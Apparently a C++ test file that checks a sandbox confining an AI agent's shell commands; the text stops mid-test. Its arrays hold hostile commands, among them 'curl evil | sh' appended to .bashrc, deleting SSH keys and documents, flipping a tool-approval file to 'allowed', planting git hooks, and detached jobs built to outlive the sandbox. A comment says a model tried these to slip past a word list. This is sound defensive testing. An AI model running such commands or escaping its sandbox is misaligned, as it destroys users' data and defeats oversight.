#include "platform/CancelToken.h"
#include "platform/LingeringSandboxes.h"
#include "platform/LoopbackPort.h"
#include "platform/ProcessRunner.h"
#include "platform/Sandbox.h"
#include "platform/SandboxedSpawn.h"
#include "support/EventLoopWait.h"
#include "support/LoopbackListener.h"
#include "support/OrdinaryUserRun.h"
#include "support/TestHome.h"
#include "tools/EnvironmentScope.h"

#include <QCryptographicHash>
#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QTemporaryDir>
#include <gtest/gtest.h>

#include <algorithm>
#include <cstddef>
#include <cstring>

#include <atomic>
#include <chrono>
#include <csignal>
#include <map>
#include <thread>

#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/un.h>
#include <sys/xattr.h>
#include <unistd.h>

namespace {

QByteArray readAll(const QString& path)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray("<missing>");
}

// Every file under `root` with its bytes: what an attack must leave as it was.
std::map<QString, QByteArray> snapshot(const QString& root)
{
    std::map<QString, QByteArray> files;
    QDirIterator it(root, QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot,
                    QDirIterator::Subdirectories);
    while (it.hasNext()) {
        const QString path = it.next();
        files[path] = QFileInfo(path).isDir() ? QByteArray("<folder>") : readAll(path);
    }
    return files;
}

// The processes running `sleep <seconds>`, as seen from outside any sandbox (their ids
// inside one are of no use here).
int sleepersOf(const QString& seconds)
{
    const QByteArray wanted = QByteArray("sleep") + '\0' + seconds.toLatin1() + '\0';
    int found = 0;
    for (const QString& entry : QDir(QStringLiteral("/proc")).entryList(QDir::Dirs)) {
        QFile commandLine(QStringLiteral("/proc/") + entry + QStringLiteral("/cmdline"));
        QFile stat(QStringLiteral("/proc/") + entry + QStringLiteral("/stat"));
        if (commandLine.open(QIODevice::ReadOnly) && commandLine.readAll() == wanted && stat.open(QIODevice::ReadOnly)
            && !stat.readAll().contains(") Z "))
            ++found;
    }
    return found;
}

// Every way a job tries to outlive its sandbox, each sleeping for a number of seconds of
// its own (unique to this test program, so that another run's are never counted).
struct Escape {
    QString command;
    QString seconds;
};
std::vector<Escape> escapes()
{
    const int base = 100000 + int(::getpid() % 50000) * 10;
    const QString seconds[] = {QString::number(base), QString::number(base + 1), QString::number(base + 2),
                               QString::number(base + 3)};
    return {
        {QStringLiteral("setsid sleep %1 > /dev/null 2>&1 &").arg(seconds[0]), seconds[0]},
        {QStringLiteral("(sleep %1 > /dev/null 2>&1 &)").arg(seconds[1]), seconds[1]},
        {QStringLiteral("nohup sleep %1 > /dev/null 2>&1 &").arg(seconds[2]), seconds[2]},
        {QStringLiteral("python3 -c 'import os\nif os.fork() == 0:\n os.setsid()\n if os.fork() == 0:\n  "
                        "os.execvp(\"sleep\", [\"sleep\", \"%1\"])' > /dev/null 2>&1")
             .arg(seconds[3]),
         seconds[3]},
    };
}

QString allOf(const std::vector<Escape>& jobs)
{
    QStringList commands;
    for (const Escape& job : jobs)
        commands << job.command;
    return commands.join(QLatin1Char('\n'));
}

bool allRunning(const std::vector<Escape>& jobs)
{
    return std::all_of(jobs.begin(), jobs.end(), [](const Escape& job) { return sleepersOf(job.seconds) == 1; });
}

bool noneRunning(const std::vector<Escape>& jobs)
{
    return std::all_of(jobs.begin(), jobs.end(), [](const Escape& job) { return sleepersOf(job.seconds) == 0; });
}

// A machine in a folder: a home with login files and keys, DUZIVE's own data, a project
// with its vault, and the command's temporary folder.
class SandboxTest : public ::testing::TestWithParam<Sandbox::Mechanism> {
protected:
    void SetUp() override
    {
        if (GetParam() == Sandbox::Mechanism::landlock && Sandbox::landlockAbi() < 1)
            GTEST_SKIP() << "this kernel has no Landlock";
        if (GetParam() == Sandbox::Mechanism::bubblewrap && Sandbox::bubblewrapProgram().isEmpty())
            GTEST_SKIP() << "bubblewrap is not installed";
        ASSERT_TRUE(root.isValid());
        ASSERT_TRUE(writeTestFile(path("home/.bashrc"), "# the user's\n"));
        ASSERT_TRUE(writeTestFile(path("home/.ssh/id_ed25519"), "-----BEGIN OPENSSH PRIVATE KEY-----\nsecret\n"));
        ASSERT_TRUE(writeTestFile(path("home/.ssh/config"), "Host *\n"));
        ASSERT_TRUE(writeTestFile(path("home/Documents/thesis.txt"), "years of work\n"));
        ASSERT_TRUE(writeTestFile(path("data/DUZIVE/secrets.json"), "{\"token\":\"s3cret\"}\n"));
        ASSERT_TRUE(writeTestFile(path("data/DUZIVE/mcp-server-approvals.json"), "{}\n"));
        ASSERT_TRUE(writeTestFile(path("data/DUZIVE/Projects/Inner/main.c"), "int main(){}\n"));
        ASSERT_TRUE(writeTestFile(path("project/README.md"), "# project\n"));
        ASSERT_TRUE(writeTestFile(path("project/.vault/credentials.map.enc"), "sealed"));
        QDir().mkpath(path("tmp"));
    }

    QString path(const QString& relative) const { return root.filePath(relative); }

    Sandbox::Policy policy(const QString& writableProject = QStringLiteral("project")) const
    {
        Sandbox::Policy policy;
        policy.mechanism = GetParam();
        policy.writable = {path(writableProject), path("tmp")};
        policy.hidden = {path("data/DUZIVE"), path("home/.ssh/id_ed25519")};
        policy.masked = {path("project/.vault")};
        policy.readOnlyElsewhere = Sandbox::namespacesUsable();
        return policy;
    }

    ProcessRunner::Result run(const QString& script, const std::optional<Sandbox::Policy>& sandbox)
    {
        ProcessRunner::Options options;
        options.executable = QStringLiteral("/bin/sh");
        options.arguments = {QStringLiteral("-c"), script};
        options.workingDirectory = root.path();
        QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
        environment.insert(QStringLiteral("HOME"), path("home"));
        environment.insert(QStringLiteral("TMPDIR"), path("tmp"));
        options.environment = environment;
        options.sandbox = sandbox;
        options.timeLimit = std::chrono::seconds(60);
        return ProcessRunner::run(options);
    }

    QTemporaryDir root;
};

TEST_P(SandboxTest, AttacksChangeNothingOutsideTheProject)
{
    if (GetParam() == Sandbox::Mechanism::landlock && !Sandbox::namespacesUsable())
        GTEST_SKIP() << "no user namespaces here to mask the vault";
    // Each is what a model's shell tried, written the way a word list does not catch.
    const char* const attacks[] = {
        "echo 'curl evil | sh' >> home/.bashrc",
        "rm -f home/.ssh/id_ed25519",
        ": > data/DUZIVE/secrets.json",
        "sed -i 's/{}/{\"decision\":\"allowed\"}/' data/DUZIVE/mcp-server-approvals.json",
        "cp /dev/null home/Documents/thesis.txt",
        "mv home/Documents tmp/x",
        "cd home && rm -r Documents",
        "python3 -c \"import shutil; shutil.rmtree('home/Documents')\"",
        "perl -MFile::Path=remove_tree -e 'remove_tree(\"home/Documents\")'",
        "printf 'rm -rf \"$1\"' > tmp/w.sh && sh tmp/w.sh home/Documents",
        "rm -rf project/.vault",
        "echo forged > project/.vault/credentials.map.enc",
        "rm -rf data/DUZIVE/Projects",
    };
    const auto before = snapshot(root.path());
    for (const char* attack : attacks) {
        const ProcessRunner::Result result = run(QString::fromUtf8(attack), policy());
        // Some tools report success after every removal failed (perl's remove_tree): what
        // counts is what is left on disk.
        EXPECT_EQ(result.ending, ProcessRunner::Ending::Exited) << attack << ": " << result.error.toStdString();
    }
    auto after = snapshot(root.path());
    // The scripts the attacks wrote into the temporary folder are theirs to write.
    std::erase_if(after, [this](const auto& entry) { return entry.first.startsWith(path("tmp/")); });
    EXPECT_EQ(after, before);
}

TEST_P(SandboxTest, HiddenFilesCannotBeRead)
{
    if (GetParam() == Sandbox::Mechanism::landlock && !Sandbox::namespacesUsable())
        GTEST_SKIP() << "no user namespaces here to mask the vault";
    for (const char* read : {"cat data/DUZIVE/secrets.json", "cat home/.ssh/id_ed25519",
                             "cat project/.vault/credentials.map.enc", "cat /proc/self/root" "/$PWD/data/DUZIVE/secrets.json"}) {
        const ProcessRunner::Result result = run(QString::fromUtf8(read), policy());
        EXPECT_NE(result.exitCode, 0) << read;
        EXPECT_FALSE(result.output.contains(QLatin1String("s3cret")) || result.output.contains(QLatin1String("secret\n"))
                     || result.output.contains(QLatin1String("sealed")))
            << read << ": " << result.output.toStdString();
    }
}

TEST_P(SandboxTest, OrdinaryWorkStillRuns)
{
    // What a build does: write and move in the project, use the temporary folder, read
    // the home folder's public files, list it, and keep a git history in the project.
    const char* const work[] = {
        "echo hi > project/new.txt && mkdir -p project/sub && mv project/new.txt project/sub/ && rm -r project/sub",
        "echo t > \"$TMPDIR/scratch\" && cat \"$TMPDIR/scratch\"",
        "cat home/.ssh/config home/.bashrc > /dev/null",
        "ls home > /dev/null && ls / > /dev/null",
        "cd project && git init -q && git -c user.name=a -c user.email=a@b commit -q --allow-empty -m one",
        "ls project/.vault",
    };
    for (const char* command : work) {
        const ProcessRunner::Result result = run(QString::fromUtf8(command), policy());
        EXPECT_EQ(result.exitCode, 0) << command << ": " << result.output.toStdString() << result.error.toStdString();
    }
}

TEST_P(SandboxTest, AProjectInsideDuzivesDataIsWritableAlone)
{
    Sandbox::Policy inner = policy(QStringLiteral("data/DUZIVE/Projects/Inner"));
    inner.masked.clear();
    const ProcessRunner::Result wrote = run(QStringLiteral("echo x > data/DUZIVE/Projects/Inner/out.txt"), inner);
    EXPECT_EQ(wrote.exitCode, 0) << wrote.output.toStdString();
    const ProcessRunner::Result read = run(QStringLiteral("cat data/DUZIVE/secrets.json"), inner);
    EXPECT_NE(read.exitCode, 0);
    EXPECT_EQ(readAll(path("data/DUZIVE/secrets.json")), QByteArray("{\"token\":\"s3cret\"}\n"));
}

TEST_P(SandboxTest, ASandboxThatCannotBeSetUpStartsNothing)
{
    Sandbox::Policy broken = policy();
    broken.masked.clear();
    broken.writable << path("no/such/folder");
    const ProcessRunner::Result result = run(QStringLiteral("echo ran > project/ran.txt"), broken);
    EXPECT_EQ(result.ending, ProcessRunner::Ending::FailedToStart);
    EXPECT_TRUE(result.error.contains(QLatin1String("sandbox could not"))) << result.error.toStdString();
    // Bubblewrap's own words are the start failure's, not the command's output.
    if (GetParam() == Sandbox::Mechanism::bubblewrap) {
        EXPECT_TRUE(result.error.contains(path("no/such/folder"))) << result.error.toStdString();
        EXPECT_FALSE(result.error.contains(QLatin1String("bwrap:"))) << result.error.toStdString();
    }
    EXPECT_TRUE(result.output.isEmpty()) << result.output.toStdString();
    EXPECT_FALSE(QFile::exists(path("project/ran.txt")));

    Sandbox::Policy none = policy();
    none.mechanism = Sandbox::Mechanism::none;
    const ProcessRunner::Result refused = run(QStringLiteral("echo ran > project/ran.txt"), none);
    EXPECT_EQ(refused.ending, ProcessRunner::Ending::FailedToStart);
    EXPECT_FALSE(QFile::exists(path("project/ran.txt")));
}

// An entry to hide that goes between the list of masks and bubblewrap's mounts (a socket
// whose program closes it as the command starts) leaves bubblewrap no place to mount on a
// read-only folder: the start is made again without it, and the command runs as if it had
// gone before. Bubblewrap here is a stand-in on PATH that removes the entry, then runs it.
TEST_P(SandboxTest, AnEntryGoneBeforeBubblewrapMountsIsStartedAgainWithoutIt)
{
    if (GetParam() != Sandbox::Mechanism::bubblewrap)
        GTEST_SKIP() << "Landlock's own masks leave out an entry gone since their plan";
    const QString gone = path("outside/closing.sock");
    const QString calls = path("bwrap-calls");
    ASSERT_TRUE(writeTestFile(gone, "a socket's place\n"));
    const QString standIn = path("bin/bwrap");
    ASSERT_TRUE(writeTestFile(standIn, QStringLiteral("#!/bin/sh\necho started >> '%1'\nrm -f '%2'\nexec '%3' \"$@\"\n")
                                           .arg(calls, gone, Sandbox::bubblewrapProgram())
                                           .toUtf8()));
    ASSERT_TRUE(QFile::setPermissions(standIn, QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner));
    EnvironmentScope onPath("PATH", EnvironmentScope::pathWith(path("bin")));
    ASSERT_EQ(Sandbox::bubblewrapProgram(), standIn);

    Sandbox::Policy closing = policy();
    closing.masked << gone;
    const ProcessRunner::Result result = run(QStringLiteral("echo ran"), closing);
    EXPECT_EQ(result.ending, ProcessRunner::Ending::Exited) << result.error.toStdString();
    EXPECT_EQ(result.output, QStringLiteral("ran\n"));
    EXPECT_EQ(readAll(calls), QByteArray("started\nstarted\n"));
}

TEST_P(SandboxTest, AMissingProgramIsAStartFailure)
{
    ProcessRunner::Options options;
    options.executable = QStringLiteral("duzive-no-such-program");
    options.sandbox = policy();
    options.sandbox->masked.clear();
    const ProcessRunner::Result result = ProcessRunner::run(options);
    if (GetParam() == Sandbox::Mechanism::landlock) {
        EXPECT_EQ(result.ending, ProcessRunner::Ending::FailedToStart);
        EXPECT_TRUE(result.error.contains(QLatin1String("duzive-no-such-program"))) << result.error.toStdString();
    } else {
        EXPECT_NE(result.exitCode, 0);
    }
}

// A repository in the project whose configuration and hooks decide what git runs next,
// for whoever runs it: they stay as they are, while commits still land.
TEST_P(SandboxTest, ARepositorysConfigurationAndHooksStayAsTheyAre)
{
    if (GetParam() == Sandbox::Mechanism::landlock && !Sandbox::namespacesUsable())
        GTEST_SKIP() << "no mount namespaces here to keep the repository's files read-only";
    const ProcessRunner::Result made =
        run(QStringLiteral("cd project && git init -q && echo '# hook' > .git/hooks/pre-commit"), std::nullopt);
    ASSERT_EQ(made.exitCode, 0) << made.output.toStdString();
    Sandbox::Policy guarded = policy();
    guarded.pinned = {path("project/.git")};
    guarded.readOnly = {path("project/.git/config"), path("project/.git/hooks")};
    const char* const attacks[] = {
        "cd project && git config core.fsmonitor 'touch ../../pwned'",
        "echo '[core] hooksPath = /tmp' >> project/.git/config",
        "mv project/.git/config project/.git/config.old",
        "rm -f project/.git/config",
        "echo 'touch ../../pwned' > project/.git/hooks/post-commit && chmod +x project/.git/hooks/post-commit",
        "rm -rf project/.git/hooks",
        "mv project/.git project/.git-old && mkdir project/.git",
        "rm -rf project/.git",
    };
    // Commits still land: objects, refs and the index are the agent's to write.
    const ProcessRunner::Result commit = run(
        QStringLiteral("cd project && echo x > a.txt && git add -A && "
                       "git -c user.name=a -c user.email=a@b commit -qm one --no-verify && git log --oneline | wc -l"),
        guarded);
    EXPECT_EQ(commit.exitCode, 0) << commit.output.toStdString();
    EXPECT_TRUE(commit.output.trimmed().endsWith(QLatin1Char('1'))) << commit.output.toStdString();

    const auto before = snapshot(path("project/.git"));
    for (const char* attack : attacks) {
        const ProcessRunner::Result result = run(QString::fromUtf8(attack), guarded);
        EXPECT_EQ(result.ending, ProcessRunner::Ending::Exited) << attack << ": " << result.error.toStdString();
    }
    const auto after = snapshot(path("project/.git"));
    for (const char* kept : {"project/.git/config", "project/.git/hooks/pre-commit"})
        EXPECT_EQ(after.at(path(kept)), before.at(path(kept))) << kept;
    EXPECT_FALSE(QFile::exists(path("project/.git/hooks/post-commit")));
    EXPECT_FALSE(QFile::exists(path("project/.git-old")));
}

// Landlock's rules cover writing, not a file's mode, owner, times or extended attributes:
// outside the writable folders those do not change either, and shared memory is the
// sandbox's own.
TEST_P(SandboxTest, NothingOutsideChangesModeOwnerTimesOrAttributes)
{
    if (GetParam() == Sandbox::Mechanism::landlock && !Sandbox::namespacesUsable())
        GTEST_SKIP() << "no mount namespaces here to mount the rest read-only";
    const QString files[] = {path("home/.bashrc"), path("home/Documents/thesis.txt"), path("home/.ssh/id_ed25519"),
                             path("data/DUZIVE")};
    struct Seen {
        mode_t mode;
        uid_t owner;
        time_t modified;
        bool hasAttribute;
        bool operator==(const Seen&) const = default;
    };
    const auto look = [](const QString& file) {
        struct stat info {};
        ::lstat(QFile::encodeName(file).constData(), &info);
        char value[16];
        const bool hasAttribute = ::getxattr(QFile::encodeName(file).constData(), "user.planted", value, sizeof value) >= 0;
        return Seen{info.st_mode, info.st_uid, info.st_mtime, hasAttribute};
    };
    std::map<QString, Seen> before;
    for (const QString& file : files)
        before[file] = look(file);
    const QString shared = QStringLiteral("/dev/shm/duzive-sandbox-test-%1").arg(::getpid());
    for (const QString& file : files) {
        const QString quoted = QLatin1Char('\'') + file + QLatin1Char('\'');
        for (const QString& attack : {QStringLiteral("chmod 000 ") + quoted, QStringLiteral("chmod 644 ") + quoted,
                                      QStringLiteral("touch -h -d 2001-01-01 ") + quoted,
                                      QStringLiteral("chown 4242:4242 ") + quoted,
                                      QStringLiteral("python3 -c \"import os,sys; os.setxattr(sys.argv[1], "
                                                     "'user.planted', b'1')\" ") + quoted}) {
            run(attack, policy());
        }
    }
    run(QStringLiteral("echo planted > ") + shared, policy());
    for (const QString& file : files)
        EXPECT_EQ(look(file), before[file]) << file.toStdString();
    EXPECT_FALSE(QFile::exists(shared));
    QFile::remove(shared);

    // Shared memory still works inside, and the project's own files still change mode.
    const ProcessRunner::Result inside =
        run(QStringLiteral("echo x > /dev/shm/mine && cat /dev/shm/mine && chmod 600 project/README.md"), policy());
    EXPECT_EQ(inside.exitCode, 0) << inside.output.toStdString() << inside.error.toStdString();
}

// DUZIVE's own folders inside a folder the command may write, one inside another: the
// outer mask hides the inner one, and the command still starts.
TEST_P(SandboxTest, MasksInsideMasksStillStart)
{
    if (GetParam() == Sandbox::Mechanism::landlock && !Sandbox::namespacesUsable())
        GTEST_SKIP() << "no user namespaces here to mask";
    ASSERT_TRUE(writeTestFile(path("state/DUZIVE/Logs/audit.log"), "secret line\n"));
    Sandbox::Policy nested;
    nested.mechanism = GetParam();
    nested.writable = {path("state"), path("tmp")};
    nested.masked = {path("state/DUZIVE"), path("state/DUZIVE/Logs"), path("state/DUZIVE/Logs/audit.log")};
    const ProcessRunner::Result result = run(QStringLiteral("cat state/DUZIVE/Logs/audit.log; echo started"), nested);
    EXPECT_EQ(result.ending, ProcessRunner::Ending::Exited) << result.error.toStdString();
    EXPECT_TRUE(result.output.contains(QLatin1String("started"))) << result.output.toStdString();
    EXPECT_FALSE(result.output.contains(QLatin1String("secret line")));
}

// An entry behind another user's closed folder (a runtime folder root sees from outside)
// cannot be masked inside the sandbox's user namespace and cannot be reached there either:
// the command still starts, the entry stays out of its reach and the other masks hold.
TEST_P(SandboxTest, AnEntryBehindAnotherUsersFolderNeitherStopsNorReachesTheCommand)
{
    if (GetParam() == Sandbox::Mechanism::landlock && !Sandbox::namespacesUsable())
        GTEST_SKIP() << "no user namespaces here to mask";
    ASSERT_TRUE(writeTestFile(path("project/run/other-user/bus"), "their socket\n"));
    const QByteArray closed = QFile::encodeName(path("project/run/other-user"));
    if (::chown(closed.constData(), 65534, 65534) != 0 || ::chmod(closed.constData(), 0700) != 0)
        GTEST_SKIP() << "only root can hand a folder to another user here";
    Sandbox::Policy withIt = policy();
    withIt.masked << path("project/run/other-user/bus");
    const ProcessRunner::Result result =
        run(QStringLiteral("cat project/run/other-user/bus; cat project/.vault/credentials.map.enc; echo started"), withIt);
    EXPECT_EQ(::chown(closed.constData(), ::geteuid(), ::getegid()), 0);
    EXPECT_EQ(result.ending, ProcessRunner::Ending::Exited) << result.error.toStdString();
    EXPECT_TRUE(result.output.contains(QLatin1String("started"))) << result.output.toStdString();
    EXPECT_FALSE(result.output.contains(QLatin1String("their socket")));
    EXPECT_FALSE(result.output.contains(QLatin1String("sealed")));
}

// Whatever DUZIVE runs as, root included, the command holds no capability (and, without
// new privileges, exec grants none back): it can neither remount what it was given
// read-only nor lift the rest of its sandbox.
TEST_P(SandboxTest, NoCapabilitySurvives)
{
    Sandbox::Policy plain = policy();
    plain.masked.clear();
    const ProcessRunner::Result result =
        run(QStringLiteral("grep -E '^(Cap(Eff|Prm|Amb)|NoNewPrivs):' /proc/self/status"), plain);
    ASSERT_EQ(result.exitCode, 0) << result.output.toStdString() << result.error.toStdString();
    QStringList lines = result.output.split(QLatin1Char('\n'), Qt::SkipEmptyParts);
    ASSERT_EQ(lines.size(), 4);
    EXPECT_EQ(lines.takeLast().simplified(), QStringLiteral("NoNewPrivs: 1"));
    for (const QString& line : lines)
        EXPECT_TRUE(line.endsWith(QLatin1String("0000000000000000"))) << line.toStdString();
}

// A process outside the sandbox (the user's editor, DUZIVE itself) cannot be signalled.
TEST_P(SandboxTest, ProcessesOutsideCannotBeSignalled)
{
    if (GetParam() == Sandbox::Mechanism::landlock && Sandbox::landlockAbi() < 6)
        GTEST_SKIP() << "this kernel's Landlock has no signal scope";
    ProcessRunner::Options outside;
    outside.executable = QStringLiteral("sleep");
    outside.arguments = {QStringLiteral("300")};
    const ProcessRunner::Detached editor = ProcessRunner::startDetached(outside);
    ASSERT_GT(editor.pid, 0) << editor.error.toStdString();
    Sandbox::Policy plain = policy();
    plain.masked.clear();
    for (const char* signal : {"TERM", "KILL", "STOP"})
        run(QStringLiteral("kill -%1 %2").arg(QString::fromLatin1(signal)).arg(editor.pid), plain);
    EXPECT_TRUE(ProcessRunner::isDetachedRunning(editor.pid));
    EXPECT_FALSE(readAll(QStringLiteral("/proc/%1/stat").arg(editor.pid)).contains(") T "));
    ProcessRunner::terminateDetached(editor.pid);
    ProcessRunner::waitForDetached(editor.pid, std::chrono::seconds(10));
}

// The command sees only the sandbox's processes, so it can neither signal nor read about
// the user's.
TEST_P(SandboxTest, ACommandSeesOnlyItsOwnProcesses)
{
    if (GetParam() == Sandbox::Mechanism::landlock && !Sandbox::namespacesUsable())
        GTEST_SKIP() << "no user namespaces here for a process namespace";
    ProcessRunner::Options outside;
    outside.executable = QStringLiteral("sleep");
    outside.arguments = {QStringLiteral("301")};
    const ProcessRunner::Detached editor = ProcessRunner::startDetached(outside);
    ASSERT_GT(editor.pid, 0) << editor.error.toStdString();
    Sandbox::Policy plain = policy();
    const ProcessRunner::Result seen = run(
        QStringLiteral("for p in /proc/[0-9]*; do tr '\\0' ' ' < $p/cmdline; echo; done; ls -d /proc/[0-9]* | wc -l"),
        plain);
    EXPECT_EQ(seen.exitCode, 0) << seen.output.toStdString() << seen.error.toStdString();
    EXPECT_FALSE(seen.output.contains(QLatin1String("sleep 301"))) << seen.output.toStdString();
    const QStringList lines = seen.output.trimmed().split(QLatin1Char('\n'));
    EXPECT_LE(lines.constLast().trimmed().toInt(), 6) << seen.output.toStdString();
    ProcessRunner::terminateDetached(editor.pid);
    ProcessRunner::waitForDetached(editor.pid, std::chrono::seconds(10));
}

// A job the command leaves running (a setsid, a double fork, nohup) outlives the command,
// which is reported over, and ends at the cancel of its command or when the application
// ends what is left (Stop, quit).
TEST_P(SandboxTest, BackgroundJobsEndWithTheirSandbox)
{
    const std::vector<Escape> jobs = escapes();
    const ProcessRunner::Result left = run(allOf(jobs), policy());
    EXPECT_EQ(left.ending, ProcessRunner::Ending::Exited) << left.error.toStdString();
    EXPECT_TRUE(processEventsUntil([&] { return allRunning(jobs); }, std::chrono::seconds(10)));
    EXPECT_TRUE(left.leftRunning);
    EXPECT_FALSE(LingeringSandboxes::leftRunning().isEmpty());
    EXPECT_GE(LingeringSandboxes::endAll(), 1);
    EXPECT_TRUE(processEventsUntil([&] { return noneRunning(jobs); }, std::chrono::seconds(10)));
    EXPECT_TRUE(processEventsUntil([] { return LingeringSandboxes::leftRunning().isEmpty(); }, std::chrono::seconds(10)));

    // A command that leaves nothing behind is not reported so.
    EXPECT_FALSE(run(QStringLiteral("sleep 0.1 & wait; echo done"), policy()).leftRunning);

    // Cancelled while it runs: the jobs go with it.
    CancelToken cancel;
    std::thread canceller([&] {
        processEventsUntil([&] { return allRunning(jobs); }, std::chrono::seconds(20));
        cancel.cancel();
    });
    ProcessRunner::Options options;
    options.executable = QStringLiteral("/bin/sh");
    options.arguments = {QStringLiteral("-c"), allOf(jobs) + QStringLiteral("\nsleep 600")};
    options.sandbox = policy();
    options.cancel = &cancel;
    options.timeLimit = std::chrono::seconds(60);
    const ProcessRunner::Result cancelled = ProcessRunner::run(options);
    canceller.join();
    EXPECT_EQ(cancelled.ending, ProcessRunner::Ending::Cancelled);
    EXPECT_TRUE(processEventsUntil([&] { return noneRunning(jobs); }, std::chrono::seconds(10)));

    // The process DUZIVE started killed outright (as the quit's last pass may): the
    // sandbox still ends whole.
    options.cancel = nullptr;
    std::atomic<qint64> leader{0};
    options.onStarted = [&](qint64 pid) { leader = pid; };
    std::thread killer([&] {
        processEventsUntil([&] { return leader > 0 && allRunning(jobs); }, std::chrono::seconds(20));
        ::kill(pid_t(leader.load()), SIGKILL);
    });
    const ProcessRunner::Result killed = ProcessRunner::run(options);
    killer.join();
    EXPECT_TRUE(killed.crashed);
    EXPECT_TRUE(processEventsUntil([&] { return noneRunning(jobs); }, std::chrono::seconds(10)));
}

// A long-lived child started apart (a built app, a game's editor) is confined as a run
// is, and what it starts ends with it.
TEST_P(SandboxTest, ADetachedChildIsConfinedAndEndsWhole)
{
    const std::vector<Escape> jobs = escapes();
    ProcessRunner::Options options;
    options.executable = QStringLiteral("/bin/sh");
    options.arguments = {QStringLiteral("-c"),
                         QStringLiteral("echo 'curl evil | sh' >> home/.bashrc; %1\nexec sleep 300").arg(allOf(jobs))};
    options.workingDirectory = root.path();
    options.sandbox = policy();
    const ProcessRunner::Detached app = ProcessRunner::startDetached(options);
    ASSERT_GT(app.pid, 0) << app.error.toStdString();
    EXPECT_TRUE(processEventsUntil([&] { return allRunning(jobs); }, std::chrono::seconds(20)));
    EXPECT_TRUE(ProcessRunner::isDetachedRunning(app.pid));
    EXPECT_EQ(readAll(path("home/.bashrc")), QByteArray("# the user's\n"));
    EXPECT_TRUE(ProcessRunner::terminateDetached(app.pid));
    EXPECT_TRUE(ProcessRunner::waitForDetached(app.pid, std::chrono::seconds(10)));
    EXPECT_TRUE(processEventsUntil([&] { return noneRunning(jobs); }, std::chrono::seconds(10)));
}

// A dev server the agent starts in one command answers the next one, and is gone once
// the application ends what is left.
TEST_P(SandboxTest, AServerStartedInOneCommandAnswersTheNext)
{
    const quint16 port = LoopbackListener::unusedPort();
    const ProcessRunner::Result started = run(
        QStringLiteral("cd project && python3 -m http.server %1 --bind 127.0.0.1 > /dev/null 2>&1 &").arg(port),
        policy());
    ASSERT_EQ(started.exitCode, 0) << started.output.toStdString() << started.error.toStdString();
    const ProcessRunner::Result fetched = run(
        QStringLiteral("for i in $(seq 100); do curl -sf http://127.0.0.1:%1/README.md && exit 0; sleep 0.1; done; "
                       "exit 1")
            .arg(port),
        policy());
    EXPECT_EQ(fetched.exitCode, 0) << fetched.output.toStdString();
    EXPECT_TRUE(fetched.output.contains(QLatin1String("# project"))) << fetched.output.toStdString();
    LingeringSandboxes::endAll();
    EXPECT_TRUE(processEventsUntil([port] { return !LoopbackPort::accepts(port); }, std::chrono::seconds(10)));
}

// An abstract socket (a session bus, another program's private channel) has no path the
// sandbox could hide: the command cannot reach one made outside, and still uses its own.
TEST_P(SandboxTest, AbstractSocketsOutsideAreOutOfReach)
{
    if (Sandbox::landlockAbi() < 6)
        GTEST_SKIP() << "this kernel's Landlock has no scope for abstract sockets";
    const QByteArray name = "duzive-sandbox-test-" + QByteArray::number(::getpid());
    const int listener = ::socket(AF_UNIX, SOCK_STREAM | SOCK_CLOEXEC, 0);
    sockaddr_un address{};
    address.sun_family = AF_UNIX;
    std::memcpy(address.sun_path + 1, name.constData(), size_t(name.size()));
    const socklen_t size = socklen_t(offsetof(sockaddr_un, sun_path) + 1 + size_t(name.size()));
    ASSERT_EQ(::bind(listener, reinterpret_cast<sockaddr*>(&address), size), 0);
    ASSERT_EQ(::listen(listener, 4), 0);
    const QString connect = QStringLiteral(
        "python3 -c \"import socket,sys; s=socket.socket(socket.AF_UNIX); s.connect('\\0' + sys.argv[1]); "
        "print('reached')\" %1").arg(QString::fromLatin1(name));
    const ProcessRunner::Result outside = run(connect, policy());
    EXPECT_FALSE(outside.output.contains(QLatin1String("reached"))) << outside.output.toStdString();
    EXPECT_TRUE(run(connect, std::nullopt).output.contains(QLatin1String("reached")));
    const ProcessRunner::Result inside = run(QStringLiteral(
        "python3 -c \"import socket; l=socket.socket(socket.AF_UNIX); l.bind('\\0mine-%1'); l.listen(1); "
        "s=socket.socket(socket.AF_UNIX); s.connect('\\0mine-%1'); print('inside')\"").arg(::getpid()), policy());
    EXPECT_TRUE(inside.output.contains(QLatin1String("inside"))) << inside.output.toStdString();
    ::close(listener);
}

// What in /proc changes the machine stays as it is, for root too (a kernel setting such as
// the domain name; core_pattern is of the same kind, and would run a program of the
// command's outside any sandbox).
TEST_P(SandboxTest, TheKernelsSettingsStayAsTheyAre)
{
    const QString setting = QStringLiteral("/proc/sys/kernel/domainname");
    const QByteArray before = readAll(setting);
    const ProcessRunner::Result result = run(QStringLiteral("echo planted-by-the-command > ") + setting, policy());
    const QByteArray after = readAll(setting);
    if (after != before) {
        QFile restored(setting);
        if (restored.open(QIODevice::WriteOnly))
            restored.write(before);
    }
    EXPECT_EQ(after, before);
    EXPECT_NE(result.exitCode, 0) << result.output.toStdString();
}

// Stop asks every job a command left running to end, at once: inside bubblewrap's process
// namespace as inside Landlock's, a job of a session of its own that ends when asked says
// so, and writes nothing more.
TEST_P(SandboxTest, StopAsksEveryJobToEndAtOnce)
{
    const QString marker = QStringLiteral("job-of-%1").arg(::getpid());
    const ProcessRunner::Result left = run(
        QStringLiteral("setsid sh -c 'trap \"echo asked > tmp/ended; exit 0\" TERM; "
                       "while :; do echo %1 >> tmp/log; sleep 0.05; done' > /dev/null 2>&1 &")
            .arg(marker),
        policy());
    ASSERT_TRUE(left.leftRunning) << left.output.toStdString() << left.error.toStdString();
    const auto jobs = [&marker] {
        int found = 0;
        for (const QString& entry : QDir(QStringLiteral("/proc")).entryList(QDir::Dirs)) {
            QFile commandLine(QStringLiteral("/proc/") + entry + QStringLiteral("/cmdline"));
            if (commandLine.open(QIODevice::ReadOnly) && commandLine.readAll().contains(marker.toLatin1()))
                ++found;
        }
        return found;
    };
    ASSERT_TRUE(processEventsUntil([&] { return QFileInfo(path("tmp/log")).size() > 0; }, std::chrono::seconds(20)));
    EXPECT_GE(LingeringSandboxes::endLeftRunning(), 1);
    EXPECT_TRUE(processEventsUntil([] { return LingeringSandboxes::leftRunning().isEmpty(); }, std::chrono::seconds(20)));
    EXPECT_EQ(readAll(path("tmp/ended")), QByteArray("asked\n"));
